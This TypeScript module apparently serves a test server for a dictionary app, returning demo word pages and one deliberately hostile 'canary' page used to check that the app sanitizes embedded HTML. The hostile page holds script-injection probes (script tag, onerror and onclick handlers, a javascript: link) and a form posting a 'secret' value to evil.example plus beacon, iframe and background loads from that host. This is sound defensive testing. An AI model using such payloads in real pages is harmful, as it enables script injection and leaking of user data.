/**
 * Dictionary pages: GET "api/Dictionary2/{dictionary}/{word}" answers an HTML
 * page of our own for the demo words (with a picture referenced relative to
 * the API base and an https link), one hostile page for the word "canary"
 * (a script, an event handler, a form, a foreign picture) and 404 for any
 * other word or dictionary. The pictures need no session, as a page's
 * pictures are fetched by the page, not by the app's client.
 */
import type { FastifyInstance } from 'fastify';
import type { Stand } from './stand';

export const dictionaryPaths = ['fastdict', 'farsi123', 'glosbe', 'longman', 'cambridge'] as const;

interface DemoEntry {
  readonly partOfSpeech: string;
  readonly meaning: string;
  readonly persian: string;
  readonly example: string;
}

export const demoDictionaryWords: Readonly<Record<string, DemoEntry>> = {
  apple: {
    partOfSpeech: 'noun',
    meaning: 'a round fruit with red or green skin and firm white flesh',
    persian: 'سیب',
    example: 'She packed an apple for the long walk.',
  },
  resilient: {
    partOfSpeech: 'adjective',
    meaning: 'able to recover quickly after something difficult',
    persian: 'مقاوم، انعطاف‌پذیر',
    example: 'The village proved resilient after the storm.',
  },
  abundant: {
    partOfSpeech: 'adjective',
    meaning: 'existing in large quantities; more than enough',
    persian: 'فراوان',
    example: 'Fresh water is abundant in the valley.',
  },
};

/** The word whose page tries every trick a page can try. */
export const hostileDictionaryWord = 'canary';

const escapeHtml = (s: string) =>
  s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');

function demoPage(dictionary: string, word: string, e: DemoEntry): string {
  const w = escapeHtml(word);
  return `<div class="entry ${dictionary}">
<h2 style="margin:0 0 4px">${w} <small style="color:#777">(${e.partOfSpeech})</small></h2>
<p style="color:#555;margin:0 0 8px">${escapeHtml(dictionary)} &middot; demo entry</p>
<img src="api/Dictionary2/pictures/word.svg" alt="${w}" width="96" height="96">
<p><b>Meaning:</b> ${escapeHtml(e.meaning)}</p>
<p dir="rtl" lang="fa"><b>معنی:</b> ${escapeHtml(e.persian)}</p>
<blockquote><i>${escapeHtml(e.example)}</i></blockquote>
<p><a href="https://example.org/words/${encodeURIComponent(word)}">More about “${w}”</a></p>
</div>`;
}

export const hostileDictionaryPage = `<div>
<h2>canary</h2>
<script>window.parent.__dictionaryCanary = 'broken'; alert('script ran');</script>
<img src="missing.png" onerror="window.parent.__dictionaryCanary = 'broken'">
<p onclick="alert('click')">a small yellow bird</p>
<form action="https://evil.example/steal" method="post"><input name="q" value="secret"><button>send</button></form>
<a href="javascript:alert('link')">javascript link</a>
<img src="https://evil.example/beacon.png" alt="beacon">
<iframe src="https://evil.example/frame"></iframe>
<div style="background:url(https://evil.example/bg.png)">styled</div>
</div>`;

// our own drawing: a framed book with a leaf
const wordPicture = `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 96 96" width="96" height="96">
<rect x="4" y="4" width="88" height="88" rx="14" fill="#EDE4FB"/>
<path d="M20 28h26v44H20z M50 28h26v44H50z" fill="#FFFFFF" stroke="#7621DF" stroke-width="3"/>
<path d="M60 58c0-10 8-16 12-18c0 10-4 16-12 18z" fill="#37BE6D"/>
</svg>`;

export interface DictionaryRoutesDeps {
  stand: Stand;
}

type PageParams = { dictionary: string; word: string };

/** Registered under the API prefix with `{ stand }`. */
export async function dictionaryRoutes(
  api: FastifyInstance,
  deps: DictionaryRoutesDeps,
): Promise<void> {
  const { stand } = deps;
  api.get('/api/Dictionary2/pictures/word.svg', async (_req, reply) =>
    reply.type('image/svg+xml').send(wordPicture),
  );
  api.get<{ Params: PageParams }>(
    '/api/Dictionary2/:dictionary/:word',
    { onRequest: stand.requireSession },
    async (req, reply) => {
      const { dictionary, word } = req.params;
      const known = (dictionaryPaths as readonly string[]).includes(dictionary);
      const key = word.toLowerCase();
      if (known && key === hostileDictionaryWord) {
        return reply.type('text/html; charset=utf-8').send(hostileDictionaryPage);
      }
      const entry = Object.hasOwn(demoDictionaryWords, key) ? demoDictionaryWords[key] : undefined;
      if (!known || entry === undefined) return reply.code(404).send({ message: 'Not Found' });
      return reply.type('text/html; charset=utf-8').send(demoPage(dictionary, word, entry));
    },
  );
}
